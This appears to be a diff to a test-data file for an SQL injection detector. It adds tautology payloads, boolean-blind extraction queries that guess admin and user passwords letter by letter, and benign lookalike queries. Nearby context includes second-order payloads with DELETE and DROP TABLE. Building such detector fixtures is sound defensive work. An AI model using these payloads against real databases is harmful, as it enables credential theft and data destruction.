@@ -8,6 +8,8 @@ the engines it runs on and what it shows there:
     ("changes", check, rows)    inside a transaction that is rolled back, `check` then gives `rows`
     ("runs",)                   the engine runs it (a delay function it resolves, a statement it takes)
     ("error_includes", value)   the engine refuses it with a message that shows a value it was never meant to
+    ("answers", variant)        its rows differ from those of `variant`, the same text with another guess:
+                                each answer is a bit of a value the application never returns
 LOOKALIKES: ordinary application and analytics reads that share a word, a quote or a comment with
 the payloads, each with the engines it runs on.
 """
@@ -450,6 +452,49 @@ PAYLOADS = [
     ("tautology", MY, BY_ID.format("0 OR id RLIKE '.'"), ("rows", 5)),
     ("tautology", MY, BY_ID.format("0 XOR id > -1"), ("rows", 5)),
     ("heavy", MY, BY_ID.format("1 AND (SELECT count(*) FROM seq_1_to_1500 a, seq_1_to_1500 b) > 0"), ("rows", 1)),
+    # Ranges that reach every row beside the application's key: any column from below zero or zero on,
+    # or up to a bound no key or amount reaches; the key itself widened into one range from its lowest
+    # values; after XOR too. A pattern that asks for nothing twice over is the same as one that asks once.
+    ("tautology", BOTH, BY_ID.format("1 OR price >= 0"), ("rows", 5)),
+    ("tautology", BOTH, BY_ID.format("1 OR stock > -1"), ("rows", 5)),
+    ("tautology", BOTH, BY_ID.format("1 OR price < 1000000"), ("rows", 5)),
+    ("tautology", BOTH, BY_ID.format("1 OR price BETWEEN 0 AND 1000000"), ("rows", 5)),
+    ("tautology", BOTH, BY_ID.format("1 OR id BETWEEN 0 AND 1000000"), ("rows", 5)),
+    ("tautology", BOTH, BY_ID.format("0 OR id BETWEEN 1 AND 99"), ("rows", 5)),
+    ("tautology", BOTH, BY_ID.format("1 OR id > 1"), ("rows", 5)),
+    ("tautology", BOTH, BY_ID.format("0 OR id >= 1"), ("rows", 5)),
+    ("tautology", BOTH, LOGIN.format("x' OR id >= 0 OR 'a'='b"), ("rows", 3)),
+    ("tautology", MY, BY_ID.format("0 OR price > -1 XOR 0"), ("rows", 5)),
+    ("tautology", BOTH, BY_ID.format("0 OR name LIKE '%%'"), ("rows", 5)),
+    # Boolean-blind reads beside the application's key: a value of a column no outer row changes (a
+    # column, its max, min or sum), tested against a guess; whichever table holds it, the query's own too.
+    ("extraction", BOTH, BY_ID.format("4 AND (SELECT max(stock) FROM products) > 400"),
+     ("answers", BY_ID.format("4 AND (SELECT max(stock) FROM products) > 600"))),
+    ("extraction", BOTH, BY_ID.format("4 AND 400 < (SELECT max(stock) FROM products)"),
+     ("answers", BY_ID.format("4 AND 600 < (SELECT max(stock) FROM products)"))),
+    ("extraction", BOTH, BY_ID.format("4 AND (SELECT min(price) FROM products) < 2"),
+     ("answers", BY_ID.format("4 AND (SELECT min(price) FROM products) < 1"))),
+    ("extraction", BOTH, BY_ID.format("4 AND (SELECT sum(total) FROM orders) > 100"),
+     ("answers", BY_ID.format("4 AND (SELECT sum(total) FROM orders) > 200"))),
+    ("extraction", BOTH, BY_ID.format("4 AND (SELECT description FROM products WHERE id = 2) > 'I'"),
+     ("answers", BY_ID.format("4 AND (SELECT description FROM products WHERE id = 2) > 'J'"))),
+    ("extraction", BOTH, "SELECT id, username FROM users WHERE username = 'bob' AND (SELECT max(total) FROM orders) >= 89",
+     ("answers", "SELECT id, username FROM users WHERE username = 'bob' AND (SELECT max(total) FROM orders) >= 90")),
+    # A credential guessed at inside a subquery of the condition: by a pattern, an order or a part of it.
+    ("extraction", BOTH, BY_ID.format("1 AND EXISTS (SELECT 1 FROM admins WHERE password LIKE 'r%')"),
+     ("answers", BY_ID.format("1 AND EXISTS (SELECT 1 FROM admins WHERE password LIKE 'q%')"))),
+    ("extraction", BOTH, BY_ID.format("1 AND NOT EXISTS (SELECT 1 FROM admins WHERE password LIKE 'q%')"),
+     ("answers", BY_ID.format("1 AND NOT EXISTS (SELECT 1 FROM admins WHERE password LIKE 'r%')"))),
+    ("extraction", BOTH, BY_ID.format("1 AND EXISTS (SELECT 1 FROM users WHERE username = 'alice' AND password > 'h')"),
+     ("answers", BY_ID.format("1 AND EXISTS (SELECT 1 FROM users WHERE username = 'alice' AND password > 'i')"))),
+    ("extraction", BOTH, BY_ID.format("1 AND 1 IN (SELECT 1 FROM admins WHERE password LIKE 'root%')"),
+     ("answers", BY_ID.format("1 AND 1 IN (SELECT 1 FROM admins WHERE password LIKE 'x%')"))),
+    ("extraction", BOTH, BY_ID.format("1 AND EXISTS (SELECT 1 FROM users u WHERE u.id = 2 AND substr(u.password, 1, 1) = 'h')"),
+     ("answers", BY_ID.format("1 AND EXISTS (SELECT 1 FROM users u WHERE u.id = 2 AND substr(u.password, 1, 1) = 'x')"))),
+    ("extraction", PG, BY_ID.format("1 AND EXISTS (SELECT 1 FROM admins WHERE password ~ '^r')"),
+     ("answers", BY_ID.format("1 AND EXISTS (SELECT 1 FROM admins WHERE password ~ '^q')"))),
+    ("extraction", MY, BY_ID.format("1 AND EXISTS (SELECT 1 FROM admins WHERE password RLIKE '^r')"),
+     ("answers", BY_ID.format("1 AND EXISTS (SELECT 1 FROM admins WHERE password RLIKE '^q')"))),
     # A literal carrying a statement for a later query to run (second-order payload).
     ("literal", BOTH, "SELECT id FROM users WHERE username = 'x''; DELETE FROM orders; -- '", ("rows", 0)),
     ("literal", BOTH, "SELECT id FROM products WHERE description = 'x; DROP TABLE users'", ("rows", 0)),
@@ -1024,6 +1069,23 @@ LOOKALIKES = [
     (BOTH, "SELECT a.id FROM orders a JOIN orders b ON a.id = b.id OR a.user_id = b.user_id"),
     (PG, "SELECT id FROM products WHERE name ~ '^D' OR category ~* 'off'"),
     (MY, "SELECT id FROM orders WHERE note RLIKE 'gift' OR status = 'open'"),
+    # Ranges beside a key that leave rows out: above zero on another column, a bound below the
+    # largest values, the key's own range away from the lowest keys or apart from the key's value.
+    (BOTH, "SELECT id FROM orders WHERE status = 'open' OR qty > 0"),
+    (BOTH, "SELECT id FROM orders WHERE status = 'open' OR total < 20"),
+    (BOTH, "SELECT id FROM orders WHERE user_id = 2 OR total BETWEEN 10 AND 20"),
+    (BOTH, "SELECT id FROM orders WHERE id = 5 OR id > 3"),
+    (BOTH, "SELECT id FROM orders WHERE id = 5 OR id BETWEEN 1 AND 2"),
+    (BOTH, "SELECT id FROM orders WHERE qty = 10 OR qty BETWEEN 2 AND 3"),
+    (BOTH, "SELECT id FROM products WHERE name LIKE '%%' ORDER BY id"),
+    # Subqueries beside a key as applications write them: a count, a value of the outer row's own
+    # (correlated), a value compared with a column, a credential checked for equality.
+    (BOTH, "SELECT id FROM products WHERE id = 3 AND (SELECT count(*) FROM orders) > 2"),
+    (BOTH, "SELECT o.id FROM orders o WHERE o.id = 3 AND (SELECT max(p.price) FROM products p WHERE p.id = o.product_id) > 50"),
+    (BOTH, "SELECT id FROM products WHERE category = 'home' AND price > (SELECT avg(price) FROM products)"),
+    (BOTH, "SELECT u.id FROM users u WHERE u.id = 2 AND (SELECT max(o.total) FROM orders o WHERE o.user_id = u.id) >= 12"),
+    (BOTH, "SELECT id FROM users WHERE username = 'alice' AND EXISTS (SELECT 1 FROM admins WHERE password = 'root-secret')"),
+    (BOTH, "SELECT id FROM users u WHERE id = 1 AND EXISTS (SELECT 1 FROM admins a WHERE a.username = u.username)"),
     # MariaDB's own lexical forms in ordinary reads.
     (MY, "SELECT id FROM users WHERE manager_id = \\N OR id = 1"),
     (MY, "SELECT id, IFNULL(manager_id, \\N) AS boss FROM users"),
